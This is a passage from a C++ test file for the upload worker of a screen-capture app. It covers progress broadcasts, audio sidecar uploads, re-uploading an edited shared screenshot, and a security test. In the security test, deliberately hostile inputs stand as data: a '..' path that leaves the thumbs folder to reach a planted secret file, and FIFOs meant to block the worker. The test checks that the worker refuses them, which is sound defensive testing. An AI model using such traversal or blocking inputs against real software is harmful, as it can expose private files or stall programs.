  // The full amount is never sampled above, since no part follows the last one. It has to be
  // looked for among the broadcasts, where each "state" lists the uploads with their progress.
  bool full = false;
  for (const auto& e : shell.emitted) {
    if (e.event != "state") continue;
    for (const auto& u : e.payload["uploads"])
      if (u["id"] == "v1" && u["sent"] == big.bytes) full = true;
  }
  EXPECT_TRUE(full);
}

TEST_F(WorkerTest, ARecordingWithSoundSendsItsAudioTrackThroughAPrivateFolder) {
  script_numbered_uploads(fake);
  auto v1 = make_capture("v1", 1, 10);
  // Takes the place of the ten bytes of filler, because the real extractor needs a playable file
  // with a sound track; the tone provides one.
  kt::VideoFixture spec;
  spec.frames = 30;
  spec.tone_hz = 440.0;
  spec.layout = kt::FixtureLayout::faststart;
  ASSERT_TRUE(kt::write_video_fixture(v1.path, spec));
  // The item was made for the ten-byte file, so its size has to be brought into line with the new
  // one.
  v1.bytes = std::filesystem::file_size(v1.path);
  set_library({v1});
  // Puts the program's own extractor in place, which makes this test cover the step that the
  // end-to-end test replaces.
  env.extract_audio = default_worker_env().extract_audio;
  enqueue_upload(*application, v1, Manual::no, Announce::no);
  start_worker();
  ASSERT_TRUE(eventually([&] { return !logs.find("audio sidecar uploaded").empty(); }));
  auto audio = fake.requests("PUT", "/v1/uploads/g1/audio");
  ASSERT_EQ(audio.size(), 1u);
  EXPECT_EQ(audio[0].header("content-type"), "audio/mp4");
  EXPECT_GT(audio[0].body.size(), 100u);
  // The logged size must agree with what arrived, so a track cut short on its way would be
  // noticed.
  EXPECT_EQ(logs.find("audio sidecar uploaded")[0].field("bytes"), std::to_string(audio[0].body.size()));
  EXPECT_TRUE(logs.find("temporary audio file not removed").empty());
}

// A shared screenshot saved over by the annotator (automatic upload on) goes up again: the service
// receives the new picture, the capture takes the new link (the old one is logged) and its stage
// clears. A shared capture queued any other way is not sent again, and its stage clears too; with no
// stage left, the self-update's quiet moment is not held up by uploads.
TEST_F(WorkerTest, ASharedScreenshotSavedOverIsUploadedAgainAndEveryOtherSkipClearsItsStage) {
  script_numbered_uploads(fake);
  set_settings([](Settings& s) {
    s.auto_upload = true;
    s.auto_update = true;
  });
  auto shot = make_capture("i1", 200, 10, CaptureKind::image);
  kt::write_file(shot.path, kt::solid_png(8, 6));
  shot.share_url = "https://share.example/b/old-shot";
  auto clip = make_capture("v1", 100, 3000);
  clip.share_url = "https://share.example/b/old-clip";
  set_library({shot, clip});
  start_worker();

  // Differs in size from the first picture, so the bytes the service receives show which of the
  // two was sent.
  const std::string picture = kt::solid_png(40, 24);
  auto saved = annotator::save_annotation(*application, "i1", picture, false);
  ASSERT_TRUE(saved) << saved.error();
  ASSERT_TRUE(eventually([&] { return !logs.find("upload finished").empty(); }));
  EXPECT_EQ(item("i1")->share_url, "https://share.example/b/g1");
  EXPECT_FALSE(stage("i1"));
  // The new thumbnail is made on a thread of its own; it is done before the test ends.
  ASSERT_TRUE(eventually([&] { return item("i1")->thumb.has_value(); }));
  auto parts = fake.requests("PUT", "/v1/uploads/g1/parts/.*");
  // The picture is small enough for one part, so that part's body is the whole file and can be
  // compared directly.
  ASSERT_EQ(parts.size(), 1u);
  EXPECT_TRUE(parts[0].body == picture) << "the new picture is what the service receives";
  auto changed = logs.find("shared capture uploaded again; its link changed");
  ASSERT_EQ(changed.size(), 1u);
  EXPECT_EQ(changed[0].field("old_url"), "https://share.example/b/old-shot");
  EXPECT_EQ(changed[0].field("url"), "https://share.example/b/g1");
  ASSERT_EQ(stored_items().size(), 2u);
  EXPECT_EQ(stored_items()[0].share_url, "https://share.example/b/g1");

  // The other shared capture, queued as an upload of the user's own: nothing is sent, the stage goes.
  ASSERT_TRUE(upload_item(*application, "v1"));
  ASSERT_TRUE(eventually([&] {
    // All three must hold together: the stage set when the capture was queued has to go along with
    // the entry, or it would stay at "queued" with nothing left to move it on.
    std::lock_guard lock(state().queue->mutex);
    return !state().queue->queue.in_flight && state().queue->queue.entries.empty() && !stage("v1");
  })) << "the \"queued\" stage of a capture that already has its link stays";
  // This one belongs to the screenshot; the recording added none.
  EXPECT_EQ(fake.count("POST", "/v1/uploads"), 1u);
  EXPECT_EQ(item("v1")->share_url, "https://share.example/b/old-clip");
  // The user is given as idle for an hour against a limit of 60 seconds, so idleness does not
  // decide here. The check excludes uploads as the obstacle and leaves open whether something else
  // stands in the way.
  auto check = auto_update::quiet_moment(
      *application, [] { return std::optional<double>(3600.0); }, 60.0);
  EXPECT_NE(check, auto_update::QuietCheck::uploads) << auto_update::quiet_check_name(check);
}

// The poster is read only from the thumbs folder, and no upload file blocks the worker: a thumbnail
// path naming a file elsewhere is not sent, a FIFO as the thumbnail, the pointer track or the capture
// itself is refused without waiting for a writer, and the uploads after them go on.
TEST_F(WorkerTest, OnlyTheThumbsFolderGivesPostersAndNoFileHoldsTheWorker) {
  script_numbered_uploads(fake);
  const std::filesystem::path secret = dir() / "secret.txt";
  // The planted files hold the word "secret", which the loop over the requests searches for in
  // every body.
  kt::write_file(secret, "the user's secret");
  std::filesystem::create_directories(state().thumbs_dir);
  std::filesystem::create_directories(state().data_dir / "cursor");

  auto outside = make_capture("v1", 100, 2000);
  outside.thumb = secret;
  auto escaping = make_capture("v2", 200, 2000);
  // The path begins with the thumbs folder but leads out of it through "..", so comparing the
  // beginning of the text would let it pass; it has to be resolved first.
  escaping.thumb = state().thumbs_dir / ".." / "secret.jpg";
  kt::write_file(state().data_dir / "secret.jpg", "another secret");
  auto fifo_thumb = make_capture("v3", 300, 2000);
  fifo_thumb.thumb = state().thumbs_dir / "v3.jpg";
  // Opening a FIFO for reading normally blocks until something opens it for writing, and nothing
  // here does. An unguarded open would therefore hold the worker for good.
  ASSERT_EQ(::mkfifo(fifo_thumb.thumb->c_str(), 0600), 0);
  auto fifo_track = make_capture("v4", 400, 2000);
  ASSERT_EQ(::mkfifo((state().data_dir / "cursor" / "v4.json").c_str(), 0600), 0);
  auto fifo_capture = make_capture("v5", 500, 2000);
  // The filler file has to go first, because `mkfifo` fails when the path already exists.
  std::filesystem::remove(fifo_capture.path);
  ASSERT_EQ(::mkfifo(fifo_capture.path.c_str(), 0600), 0);
  auto plain = make_capture("v6", 600, 2000);
  plain.thumb = state().thumbs_dir / "v6.jpg";
  kt::write_file(*plain.thumb, "jpeg bytes");
  auto outside_file = make_capture("v7", 700, 2000);
  std::filesystem::remove(outside_file.path);
  outside_file.path = secret;
  set_library({outside_file, plain, fifo_capture, fifo_track, fifo_thumb, escaping, outside});
  start_worker();

  // A failed capture is tried again after its back-off, so its reason is read when the failure shows.
  std::map<std::string, std::string> reasons;
  // One capture at a time, with the healthy one last: its upload proves that the worker is still
  // running after all the others.
  for (const auto& capture : {outside, escaping, fifo_thumb, fifo_track, fifo_capture, outside_file, plain}) {
    SCOPED_TRACE(capture.id);
    enqueue_upload(*application, capture, Manual::yes, Announce::no);
    if (capture.id == "v5" || capture.id == "v7") {
      ASSERT_TRUE(eventually([&] {
        auto s = stage(capture.id);
        if (!s || !std::holds_alternative<UploadFailed>(*s)) return false;
        // Kept inside the condition, so the reason comes from the same reading of the stage that
        // showed the failure.
        reasons[capture.id] = std::get<UploadFailed>(*s).reason;
        return true;
      })) << "the worker waits on the FIFO";
      EXPECT_FALSE(linked(capture.id));
    } else {
      ASSERT_TRUE(eventually([&] { return linked(capture.id); })) << "the worker waits on a FIFO";
    }
  }
  // The side files follow the link.
  ASSERT_TRUE(eventually([&] { return logs.find("upload finished").size() == 5; }));
  for (const auto& r : fake.requests()) {
    EXPECT_EQ(r.body.find("secret"), std::string::npos) << r.method << " " << r.path;
  }
  // Numbers are given out per opened upload: v1 to v4 have g1 to g4 and v6 has g5. The two refused
  // captures used none up, so they failed before an upload was opened.
  EXPECT_EQ(fake.count("PUT", "/v1/uploads/g[1-4]/poster"), 0u);
  auto posters = fake.requests("PUT", "/v1/uploads/g5/poster");
  ASSERT_EQ(posters.size(), 1u) << "the last capture's poster comes from the thumbs folder";
  EXPECT_EQ(posters[0].body, "jpeg bytes");
  EXPECT_EQ(fake.count("PUT", "/v1/uploads/g4/cursor"), 0u);
  EXPECT_EQ(logs.find("thumbnail outside the thumbs folder not used").size(), 4u) << "v1 and v2, each tried twice";
  EXPECT_FALSE(logs.find("pointer track is not a regular file, not sent").empty());
  auto refused = logs.find("poster not uploaded");
  // Belongs to the FIFO thumbnail, which lies in the right folder and is refused for what it is.
  // The two paths outside the folder are logged under the other message.
  ASSERT_EQ(refused.size(), 1u);
  const std::string error = refused[0].field("error").value_or("");
  EXPECT_NE(error.find("not a regular file"), std::string::npos) << error;
  EXPECT_NE(reasons["v5"], "");
  // The path names a text file outside the captures, and the upload is refused on that ground, not
  // for being unreadable.
  EXPECT_EQ(reasons["v7"], "that file is not a recording or a screenshot");
}
